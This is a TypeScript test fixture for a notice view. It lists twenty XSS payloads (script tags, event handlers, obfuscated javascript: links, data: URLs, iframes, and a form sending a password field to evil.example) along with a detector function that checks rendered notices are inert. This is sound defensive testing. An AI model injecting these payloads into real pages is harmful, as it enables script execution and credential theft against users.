/** Test equipment: notice bodies that try to run script, frame, restyle or navigate. */

/** The corpus the notice view must render inert. */
export const XSS_CORPUS: [name: string, html: string][] = [
  ['a script element', '<p>hi</p><script>window.__xss = 1</script>'],
  ['an onerror picture', '<img src="x" onerror="window.__xss = 2">'],
  ['a javascript: link', '<a href="javascript:window.__xss = 3">点我</a>'],
  ['a javascript: link with blanks and case', '<a href=" JaVaScRiPt:window.__xss = 4">点我</a>'],
  ['an entity-encoded javascript: link', '<a href="&#106;avascript:window.__xss=5">点我</a>'],
  ['a data: link', '<a href="data:text/html,<script>parent.__xss=6</script>">点我</a>'],
  ['an iframe', '<iframe src="https://evil.example/" srcdoc="<script>parent.__xss=7</script>"></iframe>'],
  [
    'an SVG with a script',
    '<svg><script>window.__xss = 8</script><circle r="4" onload="window.__xss=8"/></svg>',
  ],
  ['a style element', '<style>body { display: none }</style><p>文字</p>'],
  ['a form', '<form action="https://evil.example/"><input name="pwd"><button>提交</button></form>'],
  ['an object', '<object data="https://evil.example/x.swf"></object><embed src="x.swf">'],
  ['a body onload', '<body onload="window.__xss = 9"><p>x</p></body>'],
  ['a mouse handler', '<div onmouseover="window.__xss = 10" onclick="window.__xss = 10">悬停</div>'],
  ['a named target link', '<a href="https://ok.example/" target="_top">外链</a>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__xss=11">'],
  ['a base element', '<base href="https://evil.example/"><a href="/x">x</a>'],
  ['a javascript: picture', '<img src="javascript:window.__xss=12">'],
  ['an SVG data picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
  ['a srcset picture', '<img src="https://ok.example/a.png" srcset="javascript:alert(1) 1x">'],
  ['a template with a script', '<template><script>window.__xss=13</script></template>'],
]

/** What in a rendered notice could still run, frame, restyle or navigate; empty when inert. */
export function inertProblems(box: Element): string[] {
  const out: string[] = []
  const banned =
    'script, style, iframe, frame, object, embed, form, input, button, svg, math, meta, base, template, link'
  for (const el of box.querySelectorAll(banned)) out.push(`<${el.tagName.toLowerCase()}>`)
  for (const el of box.querySelectorAll('*')) {
    for (const a of el.attributes) {
      const v = `${a.name}=${a.value}`
      if (/^on/i.test(a.name) || /^(srcset|srcdoc|action|formaction)$/i.test(a.name)) out.push(v)
      else if (/javascript:|vbscript:/i.test(a.value)) out.push(v)
      else if (/^(href|src)$/i.test(a.name) && /^\s*data:(?!image\/(png|jpe?g|gif|webp|bmp);)/i.test(a.value))
        out.push(v)
    }
  }
  for (const a of box.querySelectorAll('a[href]')) {
    if (a.getAttribute('href')!.startsWith('#')) continue
    if (a.getAttribute('target') !== '_blank' || a.getAttribute('rel') !== 'noopener noreferrer')
      out.push(
        `link ${a.getAttribute('href')} target=${a.getAttribute('target')} rel=${a.getAttribute('rel')}`,
      )
  }
  return out
}
